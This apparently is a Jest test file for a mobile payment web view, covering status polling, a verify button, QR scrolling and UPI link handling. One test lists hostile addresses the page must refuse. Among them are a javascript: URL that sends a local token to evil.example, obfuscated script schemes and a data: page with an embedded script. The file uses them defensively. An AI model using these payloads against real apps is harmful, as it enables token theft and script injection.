/*
 * Drives the payment page alone, with navigation mocked, so that leaving the page shows up as a
 * call to pop with the request id, followed by true after a confirmed payment. Fake timers move
 * the automatic poll and the scroll delay, while canned or held answers to the status route decide
 * what a check learns. The fake web view and link launcher record what was loaded, run and opened.
 * Routes and failures have to be set before the step that uses them; after it, tests read the
 * snack bar, the pop mock, the log lines and the number of requests. Signed-in state, log capture
 * and snack bars are set up anew before each test.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Platform } from 'react-native';

import { state } from '../../api_service/state';
import { callsTo, freshClientPerTest, heldRoute, settle } from '../../api_service/__tests__/helpers';
import { captureLogLines } from '../../platform/log';
import { fakeUrlLauncher } from '../../platform/testing/fakes';
import { fakeWebView } from '../../platform/testing/fake_web_view';
import { fetchCalls, onRequest, type FakeAnswer } from '../../platform/testing/fake_fetch';
import { pop } from '../../utils/navigation';
import { resetSnackBars, snackBarSlot } from '../../utils/ui_helper';
import type { ScreenTestHelpers } from '../../screens/__tests__/helpers';
import { PaymentSnackColors, PaymentWebView, QR_SCROLL_SCRIPT, TIMEOUT_MESSAGE } from '../payment_webview';
import { PaymentService } from '../payment_service';
import { NO_UPI_APP_MESSAGE } from '../app_link_target';

// Jest moves this call above the imports, so the factory cannot use an imported helper and loads
// it itself through requireActual.
jest.mock('../../utils/navigation', () =>
  jest.requireActual<ScreenTestHelpers>('../../screens/__tests__/helpers').navigationMock(),
);
const popMock = pop as jest.MockedFunction<typeof pop>;

const STATUS = '/api/payment/check-status';
const PHONE = '9876543210';
/**
 * Fails each condition of both the poll and the button: success is false, the message is not
 * "Already processed" and the status is not SUCCESS. The page therefore stays open.
 */
const PENDING: FakeAnswer = {
  body: { success: false, message: 'Payment pending', result: { status: 'PENDING' } },
};

freshClientPerTest();
let logs: ReturnType<typeof captureLogLines>;
beforeEach(() => {
  jest.useFakeTimers();
  logs = captureLogLines();
  resetSnackBars();
  state.currentUser = { phone: PHONE, deposit_balance: 100 };
  state.authToken = 'tok';
  onRequest('POST', '/get-user', { body: { success: true, user: { phone: PHONE, deposit_balance: 200 } } });
});
// restoreAllMocks puts a spied PaymentService method back, and clearAllMocks empties the call
// record of the shared pop mock. Without them a spy or a recorded pop could leak into the next
// test.
afterEach(() => {
  logs.stop();
  jest.useRealTimers();
  jest.restoreAllMocks();
  jest.clearAllMocks();
});

/**
 * The address is passed with a blank at each end, and the first test expects it to be loaded
 * without them. The request id r7 is what pop must later be given.
 */
async function showPage() {
  const view = render(
    <PaymentWebView
      route={{
        params: {
          paymentUrl: ' http://127.0.0.1:8080/pay/ord_1 ',
          orderId: 'ord_1',
          phone: PHONE,
          requestId: 'r7',
        },
      }}
    />,
  );
  await act(async () => {});
  return view;
}

/**
 * Fires the timers that fall due, then lets the checks they started run as far as their answers
 * allow.
 */
async function advance(ms: number) {
  await act(async () => {
    jest.advanceTimersByTime(ms);
    await settle();
  });
}

async function pressVerify() {
  await act(async () => {
    fireEvent.press(screen.getByTestId('verify-payment'));
    await settle();
  });
}

const statusCalls = () => callsTo(STATUS);
const snack = () => snackBarSlot.value;

describe('the page', () => {
  it('shows the payment page and scrolls to its QR code after every finished load', async () => {
    await showPage();
    expect(fakeWebView.loads).toEqual(['http://127.0.0.1:8080/pay/ord_1']);
    act(() => fakeWebView.finishLoad());
    // The scroll waits 350 ms after a finished load: nothing may have run at 349, and one more
    // millisecond fires it.
    await advance(349);
    expect(fakeWebView.scripts).toEqual([]);
    await advance(1);
    expect(fakeWebView.scripts).toEqual([QR_SCROLL_SCRIPT]);
    act(() => fakeWebView.finishLoad());
    await advance(350);
    expect(fakeWebView.scripts).toHaveLength(2);
    expect(QR_SCROLL_SCRIPT).toContain(
      `img[src*="qr"], img[alt*="qr" i], [class*="qr" i] img, [id*="qr" i] img`,
    );
  });

  it('logs a scroll script that cannot run and goes on polling', async () => {
    onRequest('POST', STATUS, PENDING);
    await showPage();
    // The failure surfaces inside the scroll's own promise chain, which catches and logs it. The
    // poll timer is separate, so the first status request still goes out at 8 seconds.
    fakeWebView.scriptFailure = new Error('cross-origin frame');
    act(() => fakeWebView.finishLoad());
    await advance(8000);
    expect(logs.lines).toContain('QR auto-scroll failed: cross-origin frame');
    expect(statusCalls()).toBe(1);
  });

  it('runs no scroll after the page is gone', async () => {
    const view = await showPage();
    act(() => fakeWebView.finishLoad());
    // Leaving before the 350 ms are over clears the pending scroll timer, so no script reaches a
    // web view that is gone.
    view.unmount();
    await advance(1000);
    expect(fakeWebView.scripts).toEqual([]);
  });
});

describe('an order answer naming an address that is no web page', () => {
  // Browsers drop tabs and newlines when they parse an address and ignore the case of its scheme,
  // so the broken-up spellings here still mean a script.
  it.each([
    ['a script', 'javascript:fetch("//evil.example/?" + localStorage.token)'],
    ['a script in mixed case with a tab inside', 'JaVa\tScRiPt:alert(1)'],
    ['a script with a newline inside', 'java\nscript:alert(1)'],
    ['a VBScript', 'VBScript:msgbox(1)'],
    ['a data page', 'data:text/html,<script>alert(1)</script>'],
    ['no address at all', ''],
  ])('never loads %s, says so, and waits for nothing', async (_case, paymentUrl) => {
    // The route would confirm the payment on the first poll, so a count of zero further down shows
    // that a refused page does not ask at all.
    onRequest('POST', STATUS, { body: { success: true, result: { status: 'SUCCESS' } } });
    render(
      <PaymentWebView route={{ params: { paymentUrl, orderId: 'ord_1', phone: PHONE, requestId: 'r7' } }} />,
    );
    await act(async () => {});
    expect(fakeWebView.loads).toEqual([]);
    expect(screen.getByTestId('payment-page-refused')).toBeTruthy();
    expect(screen.queryByTestId('verify-payment')).toBeNull();
    await advance(60_000);
    expect(statusCalls()).toBe(0);
    fireEvent.press(screen.getByLabelText('Back'));
    // Called without true: the opener learns that the page was left, not that a payment succeeded.
    expect(popMock).toHaveBeenCalledWith('r7');
  });
});

describe('automatic polling', () => {
  it('asks every 8 seconds after each answer and gives up at the first answer past two minutes', async () => {
    onRequest('POST', STATUS, PENDING);
    await showPage();
    await advance(7999);
    expect(statusCalls()).toBe(0);
    await advance(1);
    expect(statusCalls()).toBe(1);
    expect(fetchCalls[0].json()).toEqual({ order_id: 'ord_1', phone: PHONE });
    // The first poll came at 8 s, so the fourteenth comes at 14 × 8 = 112 s. That is one whole
    // minute once rounded down, still below the limit of two.
    for (let poll = 2; poll <= 14; poll++) await advance(8000);
    expect(statusCalls()).toBe(14); // at 112 s: still waiting
    expect(snack()).toBeUndefined();
    await advance(8000);
    // 15 × 8 = 120 s makes two whole minutes, so this pending answer ends the polling. The limit
    // is tested only after an answer that did not confirm, so a success at this point would still
    // close the page.
    expect(statusCalls()).toBe(15); // at 120 s
    expect(snack()).toMatchObject({ message: TIMEOUT_MESSAGE, plainBackground: PaymentSnackColors.warning });
    await advance(60_000);
    expect(statusCalls()).toBe(15);
    expect(popMock).not.toHaveBeenCalled();
    // Polling has stopped, but the button still works.
    await pressVerify();
    expect(statusCalls()).toBe(16);
  });

  it('counts the next 8 seconds from a slow answer, not from the request', async () => {
    const held = heldRoute('POST', STATUS);
    await showPage();
    await advance(8000);
    // The clock now stands at 28 s with the first request unanswered. No timer is armed while a
    // poll waits, so requests cannot pile up.
    await advance(20_000);
    expect(statusCalls()).toBe(1);
    onRequest('POST', STATUS, PENDING);
    // The answer arrives at 28 s and arms the next poll for 36 s, not for 16 s as counting from
    // the request would give.
    await act(async () => held.resolve(PENDING));
    await advance(7999);
    expect(statusCalls()).toBe(1);
    await advance(1);
    expect(statusCalls()).toBe(2);
  });

  it('tries again 10 seconds after a poll that failed', async () => {
    // The gateway client turns its failures into answer maps, so the error is raised at
    // PaymentService instead. Only the first call rejects; the next one runs the real method.
    jest.spyOn(PaymentService, 'checkPaymentStatus').mockRejectedValueOnce(new Error('boom'));
    onRequest('POST', STATUS, PENDING);
    await showPage();
    await advance(8000);
    expect(logs.lines).toContain('❌ Polling Error: boom');
    await advance(9999);
    expect(PaymentService.checkPaymentStatus).toHaveBeenCalledTimes(1);
    await advance(1);
    expect(PaymentService.checkPaymentStatus).toHaveBeenCalledTimes(2);
  });

  // One case for each condition the poll accepts, each without help from the other two.
  it.each([
    ['success true', { success: true }],
    ['"Already processed"', { success: false, message: 'Already processed' }],
    ['a SUCCESS status', { result: { status: 'SUCCESS' } }],
  ])('closes with true on %s, with the balance read from the server', async (_case, body) => {
    onRequest('POST', STATUS, { body });
    await showPage();
    await advance(8000);
    expect(callsTo('/get-user')).toBe(1);
    expect(state.currentUser?.deposit_balance).toBe(200);
    expect(snack()).toMatchObject({
      message: 'Payment Verified! 🎉',
      plainBackground: PaymentSnackColors.success,
    });
    expect(popMock).toHaveBeenCalledWith('r7', true);
    expect(logs.lines).toEqual(
      expect.arrayContaining(['🎉 PAYMENT SUCCESS Detected via Auto-Poll', '🎉 STATUS CHECK SUCCESS']),
    );
    await advance(60_000);
    expect(statusCalls()).toBe(1);
  });

  it('changes nothing and arms no timer when an answer arrives after the page is gone', async () => {
    const held = heldRoute('POST', STATUS);
    const view = await showPage();
    await advance(8000);
    view.unmount();
    // The stopped page is no longer open, so this pending answer does not re-arm the poll,
    // although the check itself runs to its end.
    await act(async () => held.resolve(PENDING));
    await advance(60_000);
    expect(statusCalls()).toBe(1);
    expect(snack()).toBeUndefined();
    expect(popMock).not.toHaveBeenCalled();
  });

  it('refreshes the record but does not close a page that is already gone', async () => {
    const held = heldRoute('POST', STATUS);
    const view = await showPage();
    await advance(8000);
    view.unmount();
    // A confirmed poll refreshes the player first and asks only afterwards whether the page is
    // still shown. The payment therefore reaches the record even though the snack bar and the pop
    // are skipped.
    await act(async () => held.resolve({ body: { success: true } }));
    await settle();
    expect(callsTo('/get-user')).toBe(1);
    expect(snack()).toBeUndefined();
    expect(popMock).not.toHaveBeenCalled();
  });
});

describe('VERIFY PAYMENT', () => {
  // The first two answers would close the page if the poll received them; the button insists on a
  // SUCCESS status. The text shown is the message, then the error, then a default, and any text
  // containing 429 is replaced by the wait message.
  it.each([
    ['success true without a message', { success: true }, 'Payment not detected yet.'],
    ['"Already processed"', { message: 'Already processed' }, 'Already processed'],
    ['an error text', { success: false, error: 'Order expired' }, 'Order expired'],
    [
      'a 429 in the message',
      { message: 'Verification Error: 429 Too Many' },
      'Please wait while payment is being verified...',
    ],
  ])('keeps the page open on %s', async (_case, body, message) => {
    onRequest('POST', STATUS, { body });
    await showPage();
    await pressVerify();
    expect(snack()).toMatchObject({ message, plainBackground: PaymentSnackColors.warning });
    expect(popMock).not.toHaveBeenCalled();
    expect(screen.getByText('VERIFY PAYMENT')).toBeTruthy();
  });

  it('shows a 429 refusal of the gateway as a wait message', async () => {
    // For a status check the gateway client builds its message from the words of the answer and
    // leaves out the HTTP status number.
    onRequest('POST', STATUS, { status: 429, body: { message: 'Too many requests' } });
    await showPage();
    await pressVerify();
    // "Verification Error: Too many requests" carries no 429, so it is shown as it is.
    expect(snack()?.message).toBe('Verification Error: Too many requests');
  });

  it('closes with true on a SUCCESS status, after a forced user refresh', async () => {
    onRequest('POST', STATUS, { body: { success: true, result: { status: 'SUCCESS' } } });
    await showPage();
    await pressVerify();
    expect(callsTo('/get-user')).toBe(1);
    expect(snack()).toMatchObject({
      message: 'Coins added successfully! 🎉',
      plainBackground: PaymentSnackColors.success,
    });
    expect(popMock).toHaveBeenCalledWith('r7', true);
    // A confirmed manual check clears the poll timer before it refreshes the player, so no
    // automatic request follows.
    await advance(60_000);
    expect(statusCalls()).toBe(1);
  });

  it('spins while it checks, ignores presses meanwhile, and holds back the automatic poll', async () => {
    const held = heldRoute('POST', STATUS);
    await showPage();
    await pressVerify();
    expect(screen.getByTestId('verify-payment-spinner')).toBeTruthy();
    expect(screen.queryByText('VERIFY PAYMENT')).toBeNull();
    expect(screen.getByTestId('verify-payment')).toBeDisabled();
    await pressVerify();
    // At 8 s the poll finds the manual check still running, sends nothing and arms itself again
    // for 16 s.
    await advance(8000); // a poll falls due: it only re-arms
    expect(statusCalls()).toBe(1);
    await act(async () => held.resolve(PENDING));
    expect(screen.getByText('VERIFY PAYMENT')).toBeTruthy();
    onRequest('POST', STATUS, PENDING);
    // The button's answer came at 8 s, so the poll due at 16 s finds no check running and sends
    // the second request.
    await advance(8000);
    expect(statusCalls()).toBe(2);
  });

  it('says so in red when the check throws', async () => {
    jest.spyOn(PaymentService, 'checkPaymentStatus').mockRejectedValueOnce(new Error('offline'));
    await showPage();
    await pressVerify();
    expect(snack()).toMatchObject({
      message: 'Connection Error! Try again.',
      plainBackground: PaymentSnackColors.failure,
    });
    // The label is back because the verifying flag is cleared in a finally block, so a failed
    // check does not leave the button locked.
    expect(screen.getByText('VERIFY PAYMENT')).toBeTruthy();
  });

  it('shows nothing when the page is gone before the answer', async () => {
    const held = heldRoute('POST', STATUS);
    const view = await showPage();
    await pressVerify();
    view.unmount();
    await act(async () => held.resolve({ body: { message: 'Payment pending' } }));
    expect(snack()).toBeUndefined();
  });
});

describe('refreshing after a payment', () => {
  it('reads no record for a phone that is not the signed-in player', async () => {
    // The poll confirms the payment for a phone other than the signed-in one. The refresh is
    // skipped so that another player's record is not read, yet the page still closes with true.
    state.currentUser = { phone: '9123456780' };
    onRequest('POST', STATUS, { body: { success: true } });
    await showPage();
    await advance(8000);
    expect(callsTo('/get-user')).toBe(0);
    expect(popMock).toHaveBeenCalledWith('r7', true);
  });
});

describe('links to other apps', () => {
  const UPI = 'upi://pay?pa=arena@upi&am=50.00';
  const FALLBACK = 'https://pay.example.com/upi/ord_1';

  // Asking the system whether it can open a link takes asynchronous steps, so the settle is needed
  // before the outcome can be read.
  async function follow(url: string) {
    await act(async () => {
      fakeWebView.followLink(url);
      await settle();
    });
  }

  it('hands a upi link to the payment app and stays on the page', async () => {
    await showPage();
    await follow(UPI);
    expect(fakeUrlLauncher.opened).toEqual([UPI]);
    expect(snack()).toBeUndefined();
    expect(popMock).not.toHaveBeenCalled();
  });

  it("follows an Android intent link as its scheme's link", async () => {
    await showPage();
    // The part before the #Intent; marker, //pay?pa=arena@upi, is joined to the named scheme upi.
    // The package entry plays no part in the result.
    await follow(`intent://pay?pa=arena@upi#Intent;scheme=upi;package=com.phonepe.app;end`);
    expect(fakeUrlLauncher.opened).toEqual(['upi://pay?pa=arena@upi']);
  });

  // A refusal and an error from the system must end the same way: nothing is opened and the
  // message is shown, since a plain upi link carries no web address to fall back on.
  it.each([
    ['no app answers', false],
    ['asking throws', new Error('no activity')],
  ])('without a UPI app (%s) the player is told so', async (_case, answer) => {
    fakeUrlLauncher.canOpenResult = answer;
    await showPage();
    await follow(UPI);
    expect(fakeUrlLauncher.opened).toEqual([]);
    expect(snack()?.message).toBe(NO_UPI_APP_MESSAGE);
  });

  it("shows an intent link's browser fallback in the page when no app takes it", async () => {
    fakeUrlLauncher.canOpenResult = false;
    await showPage();
    // The fallback is percent-encoded because the intent's entries are split at semicolons. It is
    // decoded when read and kept only if it is an http or https address.
    await follow(`intent://pay#Intent;scheme=upi;S.browser_fallback_url=${encodeURIComponent(FALLBACK)};end`);
    // The page moves by running a script in the web view. JSON.stringify turns the address into a
    // quoted string literal, so quotes inside it cannot end the string early.
    expect(fakeWebView.scripts).toContain(`window.location.href = ${JSON.stringify(FALLBACK)};`);
    expect(snack()).toBeUndefined();
  });

  it('returns into the app through its own link', async () => {
    await showPage();
    // The app's own scheme is not among the payment schemes, but any scheme other than intent is
    // handed to the system unchanged.
    await follow('quarrixapp://payment-success?order_id=ord_1&phone=9876543210');
    expect(fakeUrlLauncher.opened).toEqual(['quarrixapp://payment-success?order_id=ord_1&phone=9876543210']);
  });

  it('tells nothing after the page is gone', async () => {
    fakeUrlLauncher.canOpenResult = false;
    const view = await showPage();
    // Copied before the unmount so the test can still call the listeners afterwards, as when a
    // link is followed just as the page goes away.
    const listeners = [...fakeWebView.outsideLinkListeners];
    view.unmount();
    await act(async () => {
      for (const listener of listeners) listener(UPI);
      await settle();
    });
    expect(snack()).toBeUndefined();
  });
});

describe('the way out', () => {
  it('has a visible close on iOS (and the web); Android leaves it to the system back', async () => {
    await showPage();
    const close = screen.queryByTestId('payment-back');
    if (Platform.OS === 'android') {
      // Android's system back leaves the page.
      expect(close).toBeNull();
      return;
    }
    expect(close).toHaveProp('accessibilityLabel', 'Back');
    fireEvent.press(close!);
    // Closing by hand passes only the request id, so the opener is not told of a success.
    expect(popMock).toHaveBeenCalledWith('r7');
  });
});
